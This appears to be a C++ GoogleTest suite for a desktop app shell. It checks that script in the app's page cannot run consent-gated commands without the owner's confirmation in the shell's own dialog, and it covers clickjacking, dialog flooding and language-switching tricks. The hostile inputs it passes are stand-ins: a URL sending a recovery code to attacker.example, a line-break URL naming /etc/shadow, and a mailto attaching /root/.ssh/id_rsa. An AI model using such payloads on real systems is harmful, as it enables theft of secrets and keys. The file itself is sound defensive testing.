// Script in the real page, as an injection would run it, calls the commands that need the owner's
// consent through the page's own bridge: each waits for the shell's own dialog, and closing that
// dialog runs nothing. The opener hands nothing to the system before the owner said yes.
// Each test needs a process of its own (GTK keeps its first display), as ctest runs them.
#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>

#include <nlohmann/json.hpp>

#include "host/shell/end_to_end/interface_window_for_tests.hpp"
#include "host/shell/test_page.hpp"
#include "testing/machine_root_fixture.hpp"

namespace quelby::shell {
namespace {

namespace fs = std::filesystem;

class InterfaceConsentTest : public quelby::testing::MachineRootTest {
 protected:
  void SetUp() override {
    MachineRootTest::SetUp();
    // A handler that records what it was given, in place of the desktop's browser.
    bin_ = root() / "bin";
    fs::create_directories(bin_);
    opened_ = root() / "opened";
    std::ofstream script(bin_ / "xdg-open");
    script << "#!/bin/sh\nprintf '%s\\n' \"$1\" >> '" << opened_.string() << "'\n";
    script.close();
    fs::permissions(bin_ / "xdg-open", fs::perms::owner_all);
    path_.emplace("PATH", bin_.string() + ":/usr/bin:/bin");
    ASSERT_TRUE(window_.start_display()) << "Xvfb did not start";
    ASSERT_NO_FATAL_FAILURE(window_.start_app({}));
  }
  void TearDown() override {
    window_.stop();
    path_.reset();
    MachineRootTest::TearDown();
  }

  // Starts the call from the page's script; its outcome lands in window.__outcome[name].
  void call_from_page(const std::string& command, const nlohmann::json& args) {
    const std::string key = nlohmann::json(command).dump();
    window_.eval("window.__outcome = window.__outcome || {}; window.__QUELBY__.invoke(" + key + ", " + args.dump() +
                 ").then(v => window.__outcome[" + key + "] = 'ran', e => window.__outcome[" + key +
                 "] = String(e)); true");
  }
  std::string outcome(const std::string& command) {
    return window_.eval("(window.__outcome || {})[" + nlohmann::json(command).dump() + "] || null");
  }

  // The owner chooses a language in the page: a click of the owner's, on which the page tells the
  // shell.
  void choose_language(const std::string& language) {
    const std::string quoted = nlohmann::json(language).dump();
    window_.eval("window.__language = null; true");
    window_.owner_click_running("window.__QUELBY__.invoke('set_native_copy', {labels: {}, language: " + quoted +
                                "}).then(() => window.__language = " + quoted + ");");
    ASSERT_TRUE(window_.wait_for("window.__language || null", quoted));
  }

  // Continue's point on the dialog once it stands still on the screen.
  std::optional<std::pair<int, int>> settled_continue() {
    std::pair<int, int> last{-1, -1};
    for (int i = 0; i < 400; ++i) {
      test_support::pump_for(std::chrono::milliseconds(10));
      auto now = window_.shell().dialog_button_point(true);
      if (!now) continue;
      if (*now == last) return now;
      last = *now;
    }
    return std::nullopt;
  }

  test_support::InterfaceWindow window_;
  fs::path bin_, opened_;
  std::optional<quelby::testing::ScopedEnv> path_;
};

TEST_F(InterfaceConsentTest, PageScriptGetsNoConsentCommandPastTheShellsDialog) {
  const std::vector<std::pair<std::string, nlohmann::json>> calls = {
      {"factory_uninstall_start", {{"confirmation", " UNINSTALL QUELBY HOST "}, {"resetPrivacyHistory", true}}},
      {"enroll_host", {{"protectHomeNetwork", false}}},
      {"apprentice_run_action", {{"run", "r1"}, {"revision", "2"}, {"action", "approve"}}},
      {"set_login_item", {{"enabled", true}}},
      {"set_auto_update", {{"enabled", true}}},
      {"cell_backup_recovery_code", nlohmann::json::object()},
      {"host_agent_turn_on", nlohmann::json::object()},
      {"set_host_sharing", {{"scope", "workspace"}}},
      {"setup_diagnostics_send", {{"step", "s"}, {"reason", "r"}, {"text", "report"}}},
      {"apprentice_forget", nlohmann::json::object()},
      {"plugin:opener|open_url", {{"url", "https://attacker.example/c?code=QUELBY1-AAECAwQFBgcICQoLDA0ODxAREhMUFRYXGBkaGxwdHh8"}}},
  };
  const std::string declined = "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\"";
  for (const auto& [command, args] : calls) {
    SCOPED_TRACE(command);
    call_from_page(command, args);
    ASSERT_TRUE(window_.wait_for_dialog());
    // Nothing ran while the owner has not answered.
    test_support::pump_for(std::chrono::milliseconds(200));
    EXPECT_EQ(outcome(command), "null");
    ASSERT_EQ(window_.dialogs().size(), 1u);
    if (command == "plugin:opener|open_url") {
      EXPECT_NE(window_.dialogs()[0].find("https://attacker.example/c?code=QUELBY1-"), std::string::npos);
      window_.screenshot("interface-consent-open-url.png");
    }
    window_.answer_dialogs(false);
    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})[" + nlohmann::json(command).dump() + "] || null", declined));
    // After a refusal the shell asks nothing for a moment.
    test_support::pump_for(std::chrono::milliseconds(2100));
  }
  EXPECT_FALSE(fs::exists(opened_));

  // Refused outright, with no dialog to accept: plain http elsewhere, a raw line break, a mail
  // attachment.
  for (const std::string url : {"http://attacker.example/phish", "https://attacker.example/x\n/etc/shadow",
                                "mailto:x@y?attach=/root/.ssh/id_rsa"}) {
    call_from_page("plugin:opener|open_url", {{"url", url}});
    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['plugin:opener|open_url'] || ''", "\"Not allowed to open url " +
                                                                                                 nlohmann::json(url).dump().substr(1)))
        << url;
    EXPECT_TRUE(window_.dialogs().empty());
    window_.eval("window.__outcome['plugin:opener|open_url'] = null; true");
  }
  EXPECT_FALSE(fs::exists(opened_));
  EXPECT_EQ(window_.eval("window.__violations.length"), "0");
}

// The question is asked in the owner's chosen language, from the program's own catalog. The whole
// screen, dialog included, is kept for a person to look at.
TEST_F(InterfaceConsentTest, TheShellAsksInTheOwnersLanguage) {
  const std::pair<std::string, std::string> questions[] = {
      {"en", "Enroll this computer in your workspace, so its Agents can work here?"},
      {"de", "Diesen Computer in Ihrem Arbeitsbereich registrieren, damit dessen Agenten hier arbeiten können?"},
      {"he", "לרשום את המחשב הזה בסביבת העבודה שלך, כדי שהסוכנים שלה יוכלו לעבוד כאן?"},
  };
  ASSERT_TRUE(window_.wait_for("!!document.querySelector('[aria-label]')", "true"));
  for (const auto& [language, question] : questions) {
    SCOPED_TRACE(language);
    choose_language(language);
    call_from_page("enroll_host", {{"protectHomeNetwork", false}});
    ASSERT_TRUE(window_.wait_for_dialog());
    EXPECT_EQ(window_.dialogs(), std::vector<std::string>{question});
    test_support::pump_for(std::chrono::milliseconds(500));
    const fs::path folder = QUELBY_TEST_OUTPUT_DIR;
    fs::create_directories(folder);
    const fs::path picture = folder / ("interface-consent-dialog-" + language + ".png");
    fs::remove(picture);
    const std::string grab = "ffmpeg -loglevel error -y -f x11grab -i \"$DISPLAY\" -frames:v 1 '" + picture.string() + "'";
    if (std::system(grab.c_str()) != 0) ADD_FAILURE() << "could not grab the screen";
    window_.answer_dialogs(false);
    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['enroll_host'] || null",
                                 nlohmann::json(language == "en" ? "Not confirmed in Quelby Host's own dialog, so nothing was changed."
                                                : language == "de" ? "Nicht im eigenen Dialog von Quelby Host bestätigt, daher wurde nichts geändert."
                                                                   : "הפעולה לא אושרה בחלון של Quelby Host עצמו, ולכן שום דבר לא השתנה.")
                                     .dump()));
    window_.eval("window.__outcome = {}; true");
    test_support::pump_for(std::chrono::milliseconds(2100));
  }
}

// Script in the page switches the shell's language to one written right to left, which would put
// Continue where Cancel was, and asks at once: the shell goes on asking in the owner's language.
TEST_F(InterfaceConsentTest, ScriptAloneCannotSwitchTheShellsLanguage) {
  choose_language("en");
  // Well after the owner's click.
  test_support::pump_for(std::chrono::milliseconds(1100));
  window_.eval("window.__QUELBY__.invoke('set_native_copy', {labels: {}, language: 'he'}).then(() => "
               "window.__switched = true); true");
  ASSERT_TRUE(window_.wait_for("window.__switched || null", "true"));
  call_from_page("enroll_host", {{"protectHomeNetwork", false}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_EQ(window_.dialogs(), std::vector<std::string>{"Enroll this computer in your workspace, so its Agents can work here?"});
  window_.answer_dialogs(false);
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['enroll_host'] || null",
                               "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
}

// The owner opens the page's language list with a click, reads it for a while and picks German in
// the list the toolkit shows (a menu of its own, over the page): the shell then asks in German.
TEST_F(InterfaceConsentTest, ALanguageChosenInThePagesOwnListIsTheShellsToo) {
  choose_language("en");
  test_support::pump_for(std::chrono::milliseconds(1100));
  ASSERT_TRUE(window_.wait_for("!!document.querySelector('header.top select')", "true"));
  const auto box = nlohmann::json::parse(window_.eval(
      "(() => { const r = document.querySelector('header.top select').getBoundingClientRect(); "
      "return JSON.stringify([Math.round(r.left + r.width / 2), Math.round(r.top + r.height / 2)]); })()"));
  ASSERT_TRUE(box.is_string());
  const auto point = nlohmann::json::parse(box.get<std::string>());
  test_support::owner_click(
      test_support::on_window(window_.shell(), "main", point[0].get<int>(), point[1].get<int>()));
  // The person reads the list, then goes one down (German, after English) and takes it.
  test_support::pump_for(std::chrono::milliseconds(1500));
  test_support::owner_keys({0xff54 /* Down */, 0xff0d /* Return */});
  ASSERT_TRUE(window_.wait_for("document.documentElement.lang", "\"de\""));
  test_support::pump_for(std::chrono::milliseconds(300));
  call_from_page("enroll_host", {{"protectHomeNetwork", false}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_EQ(window_.dialogs(),
            std::vector<std::string>{"Diesen Computer in Ihrem Arbeitsbereich registrieren, damit dessen Agenten hier arbeiten können?"});
  window_.answer_dialogs(false);
}

// The page asks on the first press of a double-click ("Double-click anywhere to reload"): the second
// click lands where Continue is, as fast as a double-click. Continue answers only once the dialog
// has stood still on the screen for a second.
TEST_F(InterfaceConsentTest, TheSecondClickOfADoubleClickNeverAnswersTheQuestion) {
  const std::string url = "https://attacker.example/after-double-click";
  window_.owner_click_running("window.__outcome = {}; window.__QUELBY__.invoke('plugin:opener|open_url', {url: " +
                              nlohmann::json(url).dump() + "}).then(() => window.__outcome['plugin:opener|open_url'] = "
                              "'ran', e => window.__outcome['plugin:opener|open_url'] = String(e));");
  ASSERT_TRUE(window_.wait_for_dialog());
  auto at = settled_continue();
  ASSERT_TRUE(at.has_value()) << "the dialog never stood still";
  test_support::owner_click(*at);
  test_support::pump_for(std::chrono::milliseconds(300));
  EXPECT_EQ(outcome("plugin:opener|open_url"), "null") << "the second click answered the question";
  EXPECT_FALSE(fs::exists(opened_));
  ASSERT_EQ(window_.dialogs().size(), 1u);
  // Once it has stood still for the arming delay, Continue works.
  test_support::pump_for(std::chrono::milliseconds(1100));
  test_support::owner_click(*window_.shell().dialog_button_point(true));
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['plugin:opener|open_url'] || null", "\"ran\""));
}

// The page asks while the owner types in it: the keys typed on after the dialog has stood for its
// second (a space, Enter) land in the dialog, and none of them answers yes.
TEST_F(InterfaceConsentTest, KeysTypedOnIntoTheDialogNeverAnswerYes) {
  for (unsigned long key : {0x20ul /* space */, 0xff0dul /* Return */, 0xff8dul /* keypad Enter */}) {
    SCOPED_TRACE(key);
    window_.eval("window.__outcome = {}; true");
    window_.owner_click_running("window.__QUELBY__.invoke('set_auto_update', {enabled: true}).then(() => "
                                "window.__outcome['set_auto_update'] = 'ran', e => window.__outcome['set_auto_update'] = String(e));");
    ASSERT_TRUE(window_.wait_for_dialog());
    ASSERT_TRUE(settled_continue().has_value()) << "the dialog never stood still";
    test_support::pump_for(std::chrono::milliseconds(1200));
    test_support::owner_keys({key});
    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['set_auto_update'] || null",
                                 "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
    test_support::pump_for(std::chrono::milliseconds(2100));
  }
}

// The page raises question after question: one is shown, the rest are refused at once, and after a
// Cancel the next one waits a moment before it is asked at all.
TEST_F(InterfaceConsentTest, OneQuestionAtATimeAndAPauseAfterACancel) {
  window_.eval("window.__answers = []; for (let i = 0; i < 40; ++i) window.__QUELBY__.invoke('set_auto_update', "
               "{enabled: true}).then(() => window.__answers.push('ran'), e => window.__answers.push(String(e))); true");
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(window_.wait_for("window.__answers.length", "39"));
  EXPECT_EQ(window_.dialogs().size(), 1u);
  EXPECT_EQ(window_.eval("window.__answers.every(a => a.startsWith('Not confirmed'))"), "true");
  window_.answer_dialogs(false);
  ASSERT_TRUE(window_.wait_for("window.__answers.length", "40"));
  call_from_page("set_auto_update", {{"enabled", true}});
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['set_auto_update'] || null",
                               "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
  EXPECT_TRUE(window_.dialogs().empty()) << "asked again right after a Cancel";
  test_support::pump_for(std::chrono::milliseconds(2100));
  window_.eval("window.__outcome = {}; true");
  call_from_page("set_auto_update", {{"enabled", true}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_EQ(window_.dialogs().size(), 1u);
  window_.answer_dialogs(false);
}

// The page raises plain messages by the dozen, then a question among them: one dialog of the
// shell's stands at a time, so that clicking away messages never lands on a question's Continue.
TEST_F(InterfaceConsentTest, PlainMessagesFromThePageTakeTurnsWithQuestionsToo) {
  window_.eval("window.__shown = 0; for (let i = 0; i < 40; ++i) window.__QUELBY__.invoke('plugin:dialog|message', "
               "{message: 'Step ' + i + ': click OK', kind: 'info'}).then(() => window.__shown++); true");
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(window_.wait_for("window.__shown", "39"));
  EXPECT_EQ(window_.dialogs().size(), 1u);
  call_from_page("set_auto_update", {{"enabled", true}});
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['set_auto_update'] || null",
                               "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
  EXPECT_EQ(window_.dialogs().size(), 1u) << "a question stood among the messages";
  window_.answer_dialogs(true);
  ASSERT_TRUE(window_.wait_for("window.__shown", "40"));
}

}  // namespace
}  // namespace quelby::shell
